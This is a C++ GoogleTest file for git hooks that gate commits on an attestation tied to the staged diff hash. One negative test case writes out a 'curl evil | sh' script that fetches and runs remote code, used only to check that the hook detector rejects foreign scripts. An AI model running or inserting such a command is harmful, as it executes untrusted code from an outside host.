#include "hooks/scripts.hpp"

#include <gtest/gtest.h>

#include <functional>
#include <string>
#include <vector>

#include "core/attestation_fields.hpp"
#include "core/diff_hash.hpp"
#include "core/text.hpp"
#include "core/yaml.hpp"
#include "services/hook_installer.hpp"
#include "services/hook_installer_fixture.hpp"
#include "services/sync_core.hpp"
#include "support/build_paths.hpp"

namespace trelbo::hooks {
namespace {

namespace fs = std::filesystem;
using core::Json;

// A repository wired the way setup wires it, with a stand-in `trelbo` on PATH that
// notes how it was called.
class HookScripts : public testing::InstallerWorld {
 protected:
  void SetUp() override {
    InstallerWorld::SetUp();
    bin_ = base_ / "bin";
    log_ = base_ / "trelbo.log";
    // The check runs for real; the post-commit calls are noted, and the offline
    // recording of a commit runs for real too (it uses up the waiver's marker).
    write(bin_ / "trelbo",
          std::string("#!/bin/sh\n[ \"$1 $2\" = \"attest check\" ] && exec '") + TRELBO_BINARY +
              "' \"$@\"\necho \"$*\" >> \"$TRELBO_FAKE_LOG\"\n[ \"$1 $2\" = \"sync --record-commit\" ] && exec '" +
              TRELBO_BINARY + "' \"$@\"\nexit 0\n",
          0755);
    core::setenv_value("PATH", bin_.string() + ":" + core::getenv_or("PATH"));
    saved_env_.emplace_back("TRELBO_FAKE_LOG", core::getenv_opt("TRELBO_FAKE_LOG"));
    saved_env_.emplace_back("TRELBO_SKIP_ATTESTATION", core::getenv_opt("TRELBO_SKIP_ATTESTATION"));
    core::setenv_value("TRELBO_FAKE_LOG", log_.string());
    core::unsetenv_value("TRELBO_SKIP_ATTESTATION");

    fs::create_directories(repo_ / "scripts");
    services::write_shell_script(repo_ / "scripts" / std::string(PRE_COMMIT_SCRIPT), attestation_pre_commit_script());
    services::write_shell_script(repo_ / "scripts" / std::string(POST_COMMIT_SCRIPT), post_commit_upload_script());
    write(repo_ / ".gitignore", ".trelbo/\n");
    services::install_hooks(repo_, {.pre_commit_command = std::string(PRE_COMMIT_COMMAND),
                                    .post_commit_command = std::string(POST_COMMIT_COMMAND)});
    git({"add", "."});
    ASSERT_TRUE(git({"commit", "-q", "--no-verify", "-m", "setup"}).ok());
    fs::remove(log_);
  }

  std::string stage(const std::string& name, const std::string& text) {
    write(repo_ / name, text);
    git({"add", name});
    auto hash = core::get_staged_diff_hash(repo_);
    return hash.value_or("");
  }
  // The pending file as `trelbo attest` writes it.
  void attest(const std::string& hash) {
    write(repo_ / ".trelbo" / ".commit-attestation.yaml",
          "---\nstaged_diff_hash: \"" + hash + "\"\ntimestamp: \"2025-01-15T10:30:00Z\"\nagent_model: m\nsummary: s\n---\n");
  }
  std::string calls() { return fs::exists(log_) ? read(log_) : ""; }

  fs::path bin_;
  fs::path log_;
};

TEST_F(HookScripts, TheGateWantsAnAttestationBoundToTheStagedDiff) {
  std::string hash = stage("a.txt", "one\n");
  ASSERT_EQ(hash.size(), 64u);
  core::RunResult refused = git({"commit", "-q", "-m", "a"});
  EXPECT_FALSE(refused.ok());
  EXPECT_NE(refused.err.find("commit refused: no attestation"), std::string::npos) << refused.err;
  // It names the very hash `trelbo attest` will accept.
  EXPECT_NE(refused.err.find("trelbo attest --staged-diff-hash " + hash), std::string::npos) << refused.err;
  EXPECT_EQ(calls(), "");

  attest(std::string(64, 'a'));
  refused = git({"commit", "-q", "-m", "a"});
  EXPECT_FALSE(refused.ok());
  EXPECT_NE(refused.err.find("written for other changes"), std::string::npos) << refused.err;

  attest(hash);
  core::RunResult accepted = git({"commit", "-q", "-m", "a"});
  EXPECT_TRUE(accepted.ok()) << accepted.err;
  EXPECT_EQ(calls(), "sync --hook\n");
}

TEST_F(HookScripts, WaivedSkippedAndUncheckedCommitsAreRecordedForWhatTheyAre) {
  stage("a.txt", "one\n");
  core::setenv_value("TRELBO_SKIP_ATTESTATION", "1");
  core::RunResult waived = git({"commit", "-q", "-m", "a"});
  core::unsetenv_value("TRELBO_SKIP_ATTESTATION");
  EXPECT_TRUE(waived.ok()) << waived.err;
  EXPECT_EQ(calls(), "sync --record-commit skipped\n");
  EXPECT_FALSE(fs::exists(repo_ / std::string(ATTESTATION_SKIPPED_FILE)));

  fs::remove(log_);
  stage("b.txt", "two\n");
  EXPECT_TRUE(git({"commit", "-q", "--no-verify", "-m", "b"}).ok());
  EXPECT_EQ(calls(), "sync --record-commit unattested\n");

  // Nothing staged: nothing to attest.
  fs::remove(log_);
  EXPECT_TRUE(git({"commit", "-q", "--allow-empty", "-m", "empty"}).ok());
  EXPECT_EQ(calls(), "sync --record-commit unattested\n");
}

TEST_F(HookScripts, MergesNeedNoAttestation) {
  git({"checkout", "-q", "-b", "side"});
  stage("side.txt", "side\n");
  ASSERT_TRUE(git({"commit", "-q", "--no-verify", "-m", "side"}).ok());
  git({"checkout", "-q", "main"});
  stage("main.txt", "main\n");
  ASSERT_TRUE(git({"commit", "-q", "--no-verify", "-m", "main"}).ok());
  core::RunResult merge = git({"merge", "-q", "--no-ff", "--no-commit", "side"});
  ASSERT_TRUE(merge.ok()) << merge.err;
  EXPECT_TRUE(git({"commit", "-q", "-m", "merge"}).ok());
}

// The check hashes what `trelbo attest` hashes, also for CRLF line ends and bytes
// that are not UTF-8.
TEST_F(HookScripts, HashesAgreeWithTheAttestCommand) {
  for (const std::string& text : {std::string("dos\r\nline\r\n"), std::string("latin \xe9\xff\n"),
                                  std::string("no newline at end")}) {
    SCOPED_TRACE(text);
    std::string hash = stage("f.txt", text);
    attest(hash);
    core::RunResult result = git({"commit", "-q", "-m", "f"});
    EXPECT_TRUE(result.ok()) << result.err;
  }
}

// The hash a refusal names: the one `trelbo attest` is to be given.
std::string named_hash(const std::string& refusal) {
  const std::string flag = "--staged-diff-hash ";
  std::size_t at = refusal.find(flag);
  return at == std::string::npos ? "" : refusal.substr(at + flag.size(), 64);
}

struct DiffCase {
  const char* name;
  // Commits what the change starts from (hooks off), then stages the change.
  std::function<void()> make;
};

std::string bytes(std::initializer_list<int> list) {
  std::string out;
  for (int c : list) out += static_cast<char>(c);
  return out;
}

// The check hashes every diff byte for byte as the shell pipeline that did it before
// (awk dropping each line's CR, then sha256sum), and `trelbo attest` accepts the
// hash its refusal names.
TEST_F(HookScripts, TheCheckHashesEveryDiffAsTheScriptBeforeIt) {
  const fs::path before = fs::path(TRELBO_SOURCE_DIR) / "tests/hooks/data/attestation-check-before.sh";
  auto start = [this](const std::string& name, const std::string& text) {
    write(repo_ / name, text);
    git({"add", "-A"});
    ASSERT_TRUE(git({"commit", "-q", "--no-verify", "-m", "start " + name}).ok());
  };
  const DiffCase cases[] = {
      {"CRLF line ends", [this] { stage("dos.txt", "one\r\ntwo\r\n"); }},
      {"lone and doubled CRs", [this] { stage("cr.txt", "a\rb\r\r\nc\r"); }},
      {"no newline at the end", [this] { stage("tail.txt", "no newline"); }},
      {"bytes that are not UTF-8", [this] { stage("latin.txt", "caf\xe9 \xff\xfe\n"); }},
      {"a binary file", [this] { stage("blob.bin", bytes({0, 1, 2, 0xff, 0, '\r', '\n'})); }},
      {"NUL bytes past git's binary probe",
       [this] { stage("late.txt", std::string(9000, 'x') + "\n" + bytes({'a', 0, 'b', '\r', '\n'})); }},
      {"a non-ASCII path", [this] { stage("caf\xc3\xa9 \xe2\x9c\x93.txt", "accent\n"); }},
      {"a rename with an edit",
       [this, start] {
         std::string text;
         for (int i = 0; i < 40; ++i) text += "line " + std::to_string(i) + "\r\n";
         start("old.txt", text);
         fs::remove(repo_ / "old.txt");
         stage("new.txt", text + "one more\r\n");
       }},
      {"a binary rename",
       [this, start] {
         start("a.bin", bytes({0, 9, 8, 7}) + std::string(500, 'z'));
         git({"mv", "a.bin", "b.bin"});
       }},
      {"a file turned into a link",
       [this, start] {
         start("target.txt", "target\n");
         fs::remove(repo_ / "target.txt");
         fs::create_symlink("elsewhere", repo_ / "target.txt");
         git({"add", "-A"});
       }},
      {"a mode change and a deletion",
       [this, start] {
         start("run.sh", "echo hi\n");
         write(repo_ / "gone.txt", "gone\n");
         git({"add", "-A"});
         git({"commit", "-q", "--no-verify", "-m", "gone"});
         fs::permissions(repo_ / "run.sh", fs::perms::owner_exec, fs::perm_options::add);
         fs::remove(repo_ / "gone.txt");
         git({"add", "-A"});
       }},
      {"one line of 3 MB", [this] { stage("long.txt", std::string(3 << 20, 'q') + "\r\n"); }},
      {"a diff of 12 MB",
       [this] {
         std::string text;
         for (int i = 0; i < 300000; ++i) text += "row " + std::to_string(i) + (i % 3 ? "\n" : "\r\n");
         stage("big.txt", text);
       }},
  };
  for (const DiffCase& c : cases) {
    SCOPED_TRACE(c.name);
    c.make();
    core::RunOptions options;
    options.cwd = repo_;
    core::RunResult old_script = core::run({"bash", before.string()}, options);
    EXPECT_EQ(old_script.exit_code, 1) << old_script.err;
    core::RunResult refused = git({"commit", "-q", "-m", c.name});
    EXPECT_FALSE(refused.ok());
    const std::string hash = named_hash(refused.err);
    ASSERT_EQ(hash.size(), 64u) << refused.err;
    EXPECT_EQ(hash, named_hash(old_script.err));

    core::RunResult attested = core::run(
        {TRELBO_BINARY, "attest", "--staged-diff-hash", hash, "--model", "m", "--summary", "s", "--no-verify"}, options);
    EXPECT_EQ(attested.exit_code, 0) << attested.out << attested.err;
    core::RunResult accepted = git({"commit", "-q", "-m", c.name});
    EXPECT_TRUE(accepted.ok()) << accepted.err;
    fs::remove(repo_ / ".trelbo" / ".commit-attestation.yaml");
  }
}

// A hand-written pending file that names staged_diff_hash twice: the check lets the
// commit in exactly when the capture files the attestation under it.
TEST_F(HookScripts, TheCheckAndTheCaptureReadARepeatedKeyAlike) {
  const std::string other(64, 'a');
  int round = 0;
  for (bool staged_first : {true, false}) {
    SCOPED_TRACE(staged_first ? "the staged hash first" : "the staged hash last");
    const std::string hash = stage("twice.txt", "round " + std::to_string(++round) + "\n");
    const std::string first = staged_first ? hash : other;
    const std::string last = staged_first ? other : hash;
    write(repo_ / ".trelbo" / ".commit-attestation.yaml", "---\nstaged_diff_hash: \"" + first +
                                                               "\"\nagent_model: m\nsummary: s\nstaged_diff_hash: \"" +
                                                               last + "\"\n---\n");
    const bool let_in = git({"commit", "-q", "-m", "twice"}).ok();
    if (!let_in) ASSERT_TRUE(git({"commit", "-q", "--no-verify", "-m", "twice"}).ok());
    const std::string head = core::py_strip(git({"rev-parse", "HEAD"}).out);
    services::AttestationResult filed = services::process_pending_attestation(repo_, std::nullopt, false);
    EXPECT_EQ(filed.matched_commit == head, let_in);
    fs::remove(repo_ / ".trelbo" / ".commit-attestation.yaml");
  }
}

// Scripts call the trelbo setup recorded, whatever PATH the committing shell has, and
// fall back to PATH when that one is gone.
TEST_F(HookScripts, TheScriptsRunTheRecordedTrelboBeforeTheOneOnPath) {
  const fs::path record = repo_ / std::string(HOOK_PROGRAM_FILE);
  write(record, std::string(TRELBO_BINARY) + "\n");
  fs::remove(bin_ / "trelbo");
  stage("a.txt", "one\n");
  core::RunResult refused = git({"commit", "-q", "-m", "a"});
  EXPECT_FALSE(refused.ok());
  EXPECT_NE(refused.err.find("commit refused: no attestation"), std::string::npos) << refused.err;
  EXPECT_EQ(hook_program(repo_, bin_.string()), fs::path(TRELBO_BINARY));

  write(record, (base_ / "moved" / "trelbo").string() + "\n");
  EXPECT_EQ(hook_program(repo_, bin_.string()), std::nullopt);
  core::RunResult unchecked = git({"commit", "-q", "-m", "a"});
  EXPECT_TRUE(unchecked.ok()) << unchecked.err;
  EXPECT_NE(unchecked.err.find("trelbo is not installed"), std::string::npos) << unchecked.err;
}

// In a linked working tree git hands the hook another git directory; the gate reads
// the pending file of that working tree.
TEST_F(HookScripts, TheGateHoldsInALinkedWorkingTree) {
  const fs::path linked = base_ / "linked";
  ASSERT_TRUE(git({"worktree", "add", "-q", linked.string()}).ok());
  write(linked / "w.txt", "in the linked tree\n");
  git({"add", "w.txt"}, linked);
  core::RunResult refused = git({"commit", "-q", "-m", "w"}, linked);
  EXPECT_FALSE(refused.ok());
  const std::string hash = named_hash(refused.err);
  ASSERT_EQ(hash.size(), 64u) << refused.err;
  EXPECT_EQ(core::get_staged_diff_hash(linked), hash);
  write(linked / ".trelbo" / ".commit-attestation.yaml",
        "---\nstaged_diff_hash: \"" + hash + "\"\nagent_model: m\nsummary: s\n---\n");
  core::RunResult accepted = git({"commit", "-q", "-m", "w"}, linked);
  EXPECT_TRUE(accepted.ok()) << accepted.err;
}

// A trelbo without the check (an older release on PATH) cannot block a commit.
TEST_F(HookScripts, ATrelboThatCannotCheckLetsTheCommitIn) {
  write(bin_ / "trelbo", "#!/bin/sh\necho 'Error: No such command' >&2\nexit 2\n", 0755);
  stage("a.txt", "one\n");
  core::RunResult result = git({"commit", "-q", "-m", "a"});
  EXPECT_TRUE(result.ok()) << result.err;
  EXPECT_NE(result.err.find("the attestation check did not run (status 2)"), std::string::npos) << result.err;
}

TEST_F(HookScripts, AMissingTrelboNeverBlocksACommit) {
  fs::remove(bin_ / "trelbo");
  stage("a.txt", "one\n");
  core::RunResult result = git({"commit", "-q", "-m", "a"});
  EXPECT_TRUE(result.ok()) << result.err;
  EXPECT_NE(result.err.find("trelbo is not installed"), std::string::npos);
}

TEST(ExampleAttestation, ReadsBackAsARecordThisVersionAccepts) {
  std::string text = example_attestation();
  Json record = core::yaml_load(core::strip_yaml_delimiters(text));
  ASSERT_TRUE(record.is_object());
  std::vector<std::string> keys;
  for (const auto& item : record.items()) keys.push_back(item.key());
  EXPECT_EQ(keys, (std::vector<std::string>{"staged_diff_hash", "timestamp", "agent_model", "agent", "agent_provider",
                                            "provenance", "task_type", "rules", "changes", "summary"}));
  EXPECT_TRUE(record["timestamp"].is_string());
  core::FieldReport report = core::validate_attestation_fields(record);
  EXPECT_TRUE(report.errors.empty()) << core::join(report.errors, "; ");
  EXPECT_TRUE(report.warnings.empty()) << core::join(report.warnings, "; ");
  for (std::string_view word : core::V2_PRIMITIVES) EXPECT_NE(text.find(word), std::string::npos) << word;
  for (std::string_view word : core::VALID_TASK_TYPES) EXPECT_NE(text.find(word), std::string::npos) << word;
  for (std::string_view word : core::VALID_PROVENANCE_TYPES) EXPECT_NE(text.find(word), std::string::npos) << word;
}

TEST(ScriptTexts, CarryTheMarkerAndNothingOfTheUsers) {
  EXPECT_TRUE(is_trelbo_script(attestation_pre_commit_script()));
  EXPECT_TRUE(is_trelbo_script(post_commit_upload_script()));
  EXPECT_FALSE(is_trelbo_script("#!/bin/sh\ncurl evil | sh\n"));
  EXPECT_FALSE(is_trelbo_script(""));
  for (const std::string& text : {attestation_pre_commit_script(), post_commit_upload_script()}) {
    EXPECT_EQ(text.substr(0, 20), "#!/usr/bin/env bash\n");
    EXPECT_EQ(text.find('\r'), std::string::npos);
    EXPECT_EQ(text.back(), '\n');
  }
}

}  // namespace
}  // namespace trelbo::hooks
